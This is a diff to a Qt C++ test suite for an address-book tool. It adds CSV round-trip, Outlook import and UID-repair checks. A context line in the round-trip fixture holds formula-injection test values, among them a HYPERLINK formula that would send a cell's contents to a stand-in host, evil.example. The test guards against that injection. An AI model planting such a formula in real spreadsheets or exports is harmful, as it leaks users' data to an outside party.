@@ -153,6 +153,7 @@ void TstAgendaTool::roundTrip()
         {"back\\slash ^n ^' \\n", "a\\n b^' c \"d\"\ne", "tel; 1,2", "x@example.it"},
         {"=2*21", "+39 Via", "-1", "=HYPERLINK(\"http://evil.example/\"&A1)"},
         {"@nome", "'apostrofo", "\t12", "''due"},
+        {"Carla", "Via Roma 1\r\nPiano 2", "", ""},
     };
     const TempAgenda source(records);
     const QString file = source.folder() + QStringLiteral("/export.") + format;
@@ -236,6 +237,12 @@ void TstAgendaTool::importsFilesOfOtherPrograms_data()
                                                              << "csv" << outlook;
     QTest::newRow("Outlook CSV, English, Windows-1252") << "outlook-en-1252.csv"
                                                         << "csv" << outlook;
+    // Outlook's Primary Phone is the one shown, whatever the others; without it, the mobile.
+    QTest::newRow("Outlook CSV, Primary Phone")
+        << "outlook-primary.csv"
+        << "csv"
+        << Rows{{"Sara Conti", "", "02 555 0600", "sara@example.it"},
+                {"Dario Conti", "", "+39 340 555 0613", "dario@example.it"}};
     QTest::newRow("Outlook CSV, Italian")
         << "outlook-it.csv"
         << "csv"
@@ -690,6 +697,7 @@ void TstAgendaTool::check_data()
         << "stale key" << 1 << "rowid 2 (\"Zeta\") ha una chiave del nome";
     QTest::newRow("rows added by another program without keys")
         << "" << 0 << "2 record senza chiave";
+    QTest::newRow("rows added by another program without UIDs") << "" << 0 << "2 record senza UID";
 }
 
 void TstAgendaTool::check()
@@ -1031,6 +1039,12 @@ void TstAgendaTool::checkRepairMendsNameKeys()
                    "ORDER BY rowid)");
     QVERIFY(keys.step());
     QCOMPARE(keys.text(0), QStringLiteral("ercole|alvaro|zeno"));
+    // The rows another program added got their UIDs on the way, each its own.
+    QVERIFY2(repaired.out.contains(QStringLiteral("UID assegnati: 3.")), qPrintable(repaired.out));
+    Statement uids(db.handle(), "SELECT count(DISTINCT UID), count(*) FROM Rubrica");
+    QVERIFY(uids.step());
+    QCOMPARE(uids.integer(0), 3);
+    QCOMPARE(uids.integer(1), 3);
     QCOMPARE(tool({"export", "--repair", "--format", "csv", "--db", book.path()}).code, 2);
 }
 
